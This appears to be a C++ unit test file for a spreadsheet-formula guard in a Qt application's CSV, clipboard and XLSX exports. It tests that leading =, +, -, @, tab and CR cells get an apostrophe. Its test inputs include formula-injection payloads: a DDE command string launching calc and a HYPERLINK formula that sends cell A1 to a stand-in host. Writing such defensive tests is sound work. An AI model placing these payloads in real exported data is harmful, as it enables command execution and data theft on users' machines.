// Cells that a spreadsheet would run as formulas: the text exports (CSV,
// clipboard) put an apostrophe before them unless asked for raw values;
// numbers in numeric columns and XLSX text cells stay as they are.
#include "control/export/csv_sink.h"
#include "control/export/formula_guard.h"
#include "control/export/table_export.h"
#include "control/export/tsv_text_sink.h"
#include "control/export/xlsx_sink.h"

#include "export_test_support.h"

#include <QJsonArray>
#include <QJsonObject>

namespace control {
namespace {

using namespace control::testing;

// One guard case: the cell text, whether its column is numeric, and what the guarded text exports
// must write.
struct CellCase {
  const char* name;
  QString cell;
  bool numeric;
  QString written;  // guarded
};

// This lets gtest print a failing case by its name instead of by its bytes.
void PrintTo(const CellCase& c, std::ostream* os) { *os << c.name; }

class FormulaCell : public ::testing::TestWithParam<CellCase> {};

TEST_P(FormulaCell, IsNeutralisedUnlessItIsANumberOrRawIsAsked) {
  const CellCase& c = GetParam();
  EXPECT_EQ(GuardedCell(c.cell, c.numeric, CellValues::Guarded), c.written);
  EXPECT_EQ(GuardedCell(c.cell, c.numeric, CellValues::Raw), c.cell);
}

// A leading =, +, -, @, tab or CR gets an apostrophe. In a numeric column only a sign followed by
// digits, thousands commas and a decimal part is left alone; a sign alone, an exponent, or a
// formula after the number is still guarded. An = that is not first, or comes after a leading
// space, stays as it is, and an empty cell stays empty.
INSTANTIATE_TEST_SUITE_P(
    Cells, FormulaCell,
    ::testing::Values(CellCase{"hyperlink", QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"open\")"), false,
                               QStringLiteral("'=HYPERLINK(\"http://x.example/?\"&A1,\"open\")")},
                      CellCase{"dde", QStringLiteral("=cmd|' /C calc'!A0"), false,
                               QStringLiteral("'=cmd|' /C calc'!A0")},
                      CellCase{"plus", QStringLiteral("+1+2"), false, QStringLiteral("'+1+2")},
                      CellCase{"at", QStringLiteral("@SUM(A1)"), false, QStringLiteral("'@SUM(A1)")},
                      CellCase{"minus_formula", QStringLiteral("-2+3+cmd|' /C calc'!A0"), false,
                               QStringLiteral("'-2+3+cmd|' /C calc'!A0")},
                      CellCase{"tab", QStringLiteral("\t=1+2"), false, QStringLiteral("'\t=1+2")},
                      CellCase{"carriage_return", QStringLiteral("\r=1+2"), false, QStringLiteral("'\r=1+2")},
                      CellCase{"korean_after_equals", QStringLiteral("=김철수"), false, QStringLiteral("'=김철수")},
                      CellCase{"formula_in_a_numeric_column", QStringLiteral("=1+2"), true, QStringLiteral("'=1+2")},
                      CellCase{"number_in_a_text_column", QStringLiteral("-5"), false, QStringLiteral("'-5")},
                      CellCase{"negative_number", QStringLiteral("-5"), true, QStringLiteral("-5")},
                      CellCase{"signed_fraction", QStringLiteral("+3.2"), true, QStringLiteral("+3.2")},
                      CellCase{"thousands", QStringLiteral("-1,234,567.50"), true, QStringLiteral("-1,234,567.50")},
                      CellCase{"sign_alone", QStringLiteral("-"), true, QStringLiteral("'-")},
                      CellCase{"exponent_is_no_shown_number", QStringLiteral("-1e5"), true, QStringLiteral("'-1e5")},
                      CellCase{"number_then_formula", QStringLiteral("-1+cmd|' /C calc'!A0"), true,
                               QStringLiteral("'-1+cmd|' /C calc'!A0")},
                      CellCase{"not_first", QStringLiteral("SALES-PC=01"), false, QStringLiteral("SALES-PC=01")},
                      CellCase{"space_first", QStringLiteral(" =1"), false, QStringLiteral(" =1")},
                      CellCase{"empty", QString(), false, QString()}),
    [](const auto& info) { return std::string(info.param.name); });

// Amount is marked with true, and in the outputs below its -5 and +3.2 come out unguarded while
// =1+2 does not, which is the numeric-column rule above.
QList<ExportColumn> NameAndAmount() {
  return {{QStringLiteral("PC"), false, 0, {}}, {QStringLiteral("Amount"), true, 0, {}}};
}

// Three rows: a formula with quotes and a comma, an @ formula beside a formula in the numeric
// column, and plain text beside a signed number.
const QList<QStringList> kRows = {
    {QStringLiteral("=HYPERLINK(\"http://x.example\",\"a,b\")"), QStringLiteral("-5")},
    {QStringLiteral("@SUM(A1)"), QStringLiteral("=1+2")},
    {QStringLiteral("PC-01"), QStringLiteral("+3.2")},
};

// i runs from 0 to kRows.size() - 1, as ExportTable counts the rows it was given.
bool Rows(qint64 i, QStringList& fields, ExportError*) {
  fields = kRows[i];
  return true;
}

TEST(FormulaCells, CsvGuardsByDefaultAndWritesRawWhenAsked) {
  testsupport::TempDir dir;
  const struct {
    CellValues values;
    const char* bytes;
  } cases[] = {
      {CellValues::Guarded,
       "\xEF\xBB\xBFPC,Amount\r\n"
       "\"'=HYPERLINK(\"\"http://x.example\"\",\"\"a,b\"\")\",-5\r\n"
       "'@SUM(A1),'=1+2\r\n"
       "PC-01,+3.2\r\n"},
      {CellValues::Raw,
       "\xEF\xBB\xBFPC,Amount\r\n"
       "\"=HYPERLINK(\"\"http://x.example\"\",\"\"a,b\"\")\",-5\r\n"
       "@SUM(A1),=1+2\r\n"
       "PC-01,+3.2\r\n"},
  };
  // Both cases write the same target, so the second export replaces the first and each check reads
  // only its own bytes.
  for (const auto& c : cases) {
    const auto target = dir.path() / "r.csv";
    CsvSink sink(PathOf(target), c.values);
    ExportError error;
    ASSERT_TRUE(ExportTable(sink, NameAndAmount(), kRows.size(), Rows, {}, &error))
        << error.message.english().toStdString();
    // The apostrophe is added before quoting, so it lands inside the quotes of the HYPERLINK
    // field, which is quoted for its comma and quotes.
    EXPECT_EQ(ReadBytes(target), c.bytes);
  }
}

TEST(FormulaCells, ClipboardTextGuardsLikeTheCsv) {
  TsvTextSink sink(true);
  ExportError error;
  ASSERT_TRUE(ExportTable(sink, NameAndAmount(), kRows.size(), Rows, {}, &error));
  // The clipboard text uses tabs, has no byte order mark, and quotes and guards fields as the CSV
  // does.
  EXPECT_EQ(sink.text(), QStringLiteral("PC\tAmount\r\n"
                                        "\"'=HYPERLINK(\"\"http://x.example\"\",\"\"a,b\"\")\"\t-5\r\n"
                                        "'@SUM(A1)\t'=1+2\r\n"
                                        "PC-01\t+3.2\r\n"));
}

TEST(FormulaCells, XlsxKeepsThemAsTextCellsWithoutAnApostrophe) {
  testsupport::TempDir dir;
  const auto target = dir.path() / "r.xlsx";
  XlsxSink sink(PathOf(target));
  ExportError error;
  ASSERT_TRUE(ExportTable(sink, NameAndAmount(), kRows.size(), Rows, {}, &error))
      << error.message.english().toStdString();
  // The reader takes a cell without a string type for a number and fails on
  // a formula cell (it has no value), so strings here mean no formulas.
  const QJsonArray rows = RunReader(REPORTS_XLSX_CELLS_SCRIPT, target).object()[QStringLiteral("Sheet1")].toArray();
  // The header plus the three rows of kRows.
  ASSERT_EQ(rows.size(), 4);
  EXPECT_EQ(rows[1], QJsonArray({"=HYPERLINK(\"http://x.example\",\"a,b\")", -5.0}));
  EXPECT_EQ(rows[2], QJsonArray({"@SUM(A1)", "=1+2"}));
  // +3.2 from the numeric column comes back as the number 3.2, while =1+2 above, in the same
  // column, stays a string.
  EXPECT_EQ(rows[3], QJsonArray({"PC-01", 3.2}));
}

}  // namespace
}  // namespace control
